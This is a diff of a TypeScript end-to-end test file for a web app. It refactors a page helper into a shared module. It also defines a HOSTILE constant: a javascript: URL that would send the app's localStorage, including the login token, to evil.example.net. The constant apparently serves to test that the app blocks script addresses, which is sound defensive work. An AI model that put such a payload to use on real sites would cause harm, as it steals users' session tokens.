@@ -1,16 +1,14 @@
 import { readdirSync, readFileSync } from 'node:fs';
 import { join } from 'node:path';
-import type { Page } from 'playwright-core';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { type AppSession, REAL_DIST_DIR, startApp } from './harness';
+import { top } from './page_kit';
 import { dbOf } from './server/seed/db';
 import { CUSTOMER_PHONE, LOGIN_CODE } from './server/seed/users';
 
 /** A script address that would send the stored login token to another origin if it ran in the app. */
 const HOSTILE =
   'javascript:fetch("https://evil.example.net/steal?t="+encodeURIComponent(JSON.stringify(localStorage)))';
-
-const top = (page: Page, route: string) => page.getByTestId(`navigator.page.${route}`).last();
 
 async function signIn(app: AppSession): Promise<void> {
   const { page } = app;
